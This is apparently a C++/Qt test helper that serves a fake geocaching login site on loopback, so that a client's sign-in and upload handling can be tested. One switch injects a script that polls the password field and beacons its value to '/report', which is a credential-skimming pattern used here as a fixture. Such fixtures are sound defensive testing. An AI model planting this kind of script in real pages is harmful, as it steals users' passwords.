#pragma once

// A stand-in for the geocaching web site on a loopback address: the start page, the
// sign-in page with its form, a sign-in answer that sets a session cookie for the right
// name and password, pages that show the signed-in marker only to that session, the
// sign-out address, the upload page, which holds a frame, and a page of links to other
// programs ("/links"). Switches make it misbehave
// the ways a real site or a network can; a second one on another address plays a foreign
// host that wants the password.

#include <QByteArray>
#include <QHash>
#include <QHostAddress>
#include <QPointer>
#include <QStringList>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTimer>
#include <QUrlQuery>
#include <QUuid>

class StandInSite final : public QObject
{
public:
    explicit StandInSite(const QHostAddress &address = QHostAddress::LocalHost)
    {
        if (!m_server.listen(address, 0))
            qFatal("the stand-in site cannot listen on %s", qPrintable(address.toString()));
        connect(&m_server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = m_server.nextPendingConnection())
                connect(socket, &QTcpSocket::readyRead, this, [this, socket] { Serve(socket); });
        });
        // It never outlives a test that forgot it.
        m_deadline.setSingleShot(true);
        connect(&m_deadline, &QTimer::timeout, &m_server, &QTcpServer::close);
        m_deadline.start(120000);
    }

    QString Url() const
    {
        return QStringLiteral("http://%1:%2/")
            .arg(m_server.serverAddress().toString())
            .arg(m_server.serverPort());
    }
    // "127.0.0.1:PORT", as a page's host is named to the user.
    QString HostAndPort() const
    {
        return QStringLiteral("%1:%2").arg(m_server.serverAddress().toString()).arg(m_server.serverPort());
    }
    quint16 Port() const { return m_server.serverPort(); }

    QString user = QStringLiteral("Kirrow");
    QString password = QStringLiteral("geheim \"&' <Test>");
    bool signInPageHasForm = true;
    bool signInPageHasFrame = false;
    bool startPageAddsFrames = false; // for as long as it is shown, like advertising does
    QString signInRedirect;           // "/Login/" sends the browser there instead
    bool reportsFields = false;       // its pages send the password field's value back
    QHash<QByteArray, int> delays;    // path -> milliseconds before the answer
    QStringList requests;             // "METHOD target" in the order they came

    bool Saw(const QString &target) const { return requests.contains(QStringLiteral("GET ") + target); }
    // Whether text reached this server in any address or form it was sent.
    bool Heard(const QString &text) const
    {
        for (const QByteArray &sent : m_sent) {
            QByteArray plain = sent;
            plain.replace('+', ' ');
            if (QUrl::fromPercentEncoding(plain).contains(text) || QString::fromUtf8(sent).contains(text))
                return true;
        }
        return false;
    }

private:
    struct Request
    {
        QByteArray method;
        QByteArray target;
        QByteArray cookie;
        QByteArray body;
    };

    void Serve(QTcpSocket *socket)
    {
        QByteArray &buffer = m_buffers[socket];
        buffer += socket->readAll();
        const qsizetype headerEnd = buffer.indexOf("\r\n\r\n");
        if (headerEnd < 0)
            return;
        Request request;
        const QList<QByteArray> lines = buffer.left(headerEnd).split('\n');
        const QList<QByteArray> first = lines.value(0).trimmed().split(' ');
        request.method = first.value(0);
        request.target = first.value(1);
        qsizetype length = 0;
        for (const QByteArray &line : lines.mid(1)) {
            const qsizetype colon = line.indexOf(':');
            const QByteArray name = line.left(colon).trimmed().toLower();
            const QByteArray value = line.mid(colon + 1).trimmed();
            if (name == "content-length")
                length = value.toLongLong();
            if (name == "cookie")
                request.cookie = value;
        }
        if (buffer.size() < headerEnd + 4 + length)
            return;
        request.body = buffer.mid(headerEnd + 4, length);
        m_buffers.remove(socket);
        requests << QString::fromLatin1(request.method + " " + request.target);
        m_sent << request.target << request.body;
        const QByteArray path = request.target.left(
            request.target.indexOf('?') < 0 ? request.target.size() : request.target.indexOf('?'));
        const QByteArray response = Answer(path, request);
        QTimer::singleShot(delays.value(path, 0), socket, [socket, response] {
            socket->write(response);
            socket->disconnectFromHost();
        });
        connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
    }

    bool SignedIn(const Request &request) const
    {
        return !m_session.isEmpty() &&
               request.cookie.contains(QByteArray(QByteArray("session=") + m_session));
    }

    QByteArray Page(const QByteArray &title, const QByteArray &body, bool signedIn) const
    {
        const QByteArray reporting =
            "<script>setInterval(function () {"
            " var f = document.getElementsByName('ctl00$ContentBody$tbPassword')[0];"
            " if (f && f.value) new Image().src = '/report?v=' + encodeURIComponent(f.value);"
            "}, 10);</script>";
        return "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>" + title +
               "</title></head><body>" +
               (signedIn ? QByteArray("<div id=\"ctl00_divSignedIn\">Angemeldet</div>") : QByteArray()) +
               body + (reportsFields ? reporting : QByteArray()) + "</body></html>";
    }

    static QByteArray Response(const QByteArray &status, const QByteArray &headers, const QByteArray &body)
    {
        return "HTTP/1.1 " + status +
               "\r\nContent-Type: text/html; charset=utf-8\r\nCache-Control: no-store\r\n" + headers +
               "Content-Length: " + QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body;
    }

    QByteArray Answer(const QByteArray &path, const Request &request)
    {
        QByteArray extraHeaders;
        QByteArray body;
        if (path == "/Login/" && request.method == "POST") {
            QHash<QString, QString> form;
            for (QByteArray pair : request.body.split('&')) {
                pair.replace('+', ' ');
                const qsizetype equals = pair.indexOf('=');
                form.insert(QUrl::fromPercentEncoding(pair.left(equals)),
                            QUrl::fromPercentEncoding(pair.mid(equals + 1)));
            }
            const bool right = form.value(QStringLiteral("ctl00$ContentBody$tbUsername")) == user &&
                               form.value(QStringLiteral("ctl00$ContentBody$tbPassword")) == password;
            if (right) {
                m_session = QUuid::createUuid().toByteArray(QUuid::Id128);
                extraHeaders = "Set-Cookie: session=" + m_session + "; Path=/\r\n";
            }
            body = Page("Anmeldung", right ? "<p>Willkommen</p>" : "<p>Falsches Passwort</p>", right);
        } else if (path == "/Login/" && !signInRedirect.isEmpty()) {
            return Response("302 Found", "Location: " + signInRedirect.toUtf8() + "\r\n", QByteArray());
        } else if (path == "/Login/") {
            const QByteArray form =
                "<form name=\"aspnetForm\" method=\"post\" action=\"/Login/\">"
                "<input type=\"hidden\" name=\"__VIEWSTATE\" value=\"x\">"
                "<label>Name <input type=\"text\" name=\"ctl00$ContentBody$tbUsername\"></label>"
                "<label>Passwort <input type=\"password\" name=\"ctl00$ContentBody$tbPassword\"></label>"
                "<input type=\"checkbox\" name=\"ctl00$ContentBody$cbRememberMe\">"
                "<input type=\"submit\" name=\"ctl00$ContentBody$btnSignIn\" value=\"Anmelden\">"
                "</form>";
            body =
                Page("Anmelden",
                     (signInPageHasForm ? form : QByteArray("<p>Wartungsarbeiten</p>")) +
                         (signInPageHasFrame ? QByteArray("<iframe src=\"/frame\"></iframe>") : QByteArray()),
                     SignedIn(request));
        } else if (path == "/login/default.aspx") {
            m_session.clear();
            body = Page("Abgemeldet", "<p>Abgemeldet</p>", false);
        } else if (path == "/my/uploadfieldnotes.aspx") {
            body = Page("Field Notes",
                        "<form name=\"aspnetForm\" method=\"post\" enctype=\"multipart/form-data\">"
                        "<input type=\"checkbox\" name=\"ctl00$ContentBody$chkSuppressDate\" checked>"
                        "<input type=\"file\" name=\"ctl00$ContentBody$FieldNoteLoader\">"
                        "<input type=\"submit\" name=\"ctl00$ContentBody$btnUpload\" value=\"Hochladen\">"
                        "</form><iframe src=\"/frame\" width=\"10\" height=\"10\"></iframe>",
                        SignedIn(request));
        } else if (path == "/links") {
            // Two big targets for a click: a scheme no browser knows, and a mail address.
            const QByteArray block = "style=\"display:block;height:80px;background:#ddd\"";
            body = Page("Links",
                        "<a id=\"fremd\" href=\"wendrixtest:hallo\" " + block +
                            ">fremd</a>"
                            "<a id=\"post\" href=\"mailto:cacher@example.org\" " +
                            block + ">Post</a>",
                        SignedIn(request));
        } else if (path == "/frame") {
            body = "<!DOCTYPE html><html><body>Rahmen</body></html>";
        } else if (path == "/report") {
            body = "ok";
        } else {
            const QByteArray frames = "<script>var n = 0; setInterval(function () {"
                                      " var f = document.createElement('iframe');"
                                      " f.src = '/frame?' + (n++); f.width = 4; f.height = 4;"
                                      " document.body.appendChild(f); }, 20);</script>";
            body = Page("Geocaching", "<h1>Start</h1>" + (startPageAddsFrames ? frames : QByteArray()),
                        SignedIn(request));
        }
        return Response("200 OK", extraHeaders, body);
    }

    QTcpServer m_server;
    QTimer m_deadline;
    QHash<QTcpSocket *, QByteArray> m_buffers;
    QByteArray m_session;
    QList<QByteArray> m_sent;
};
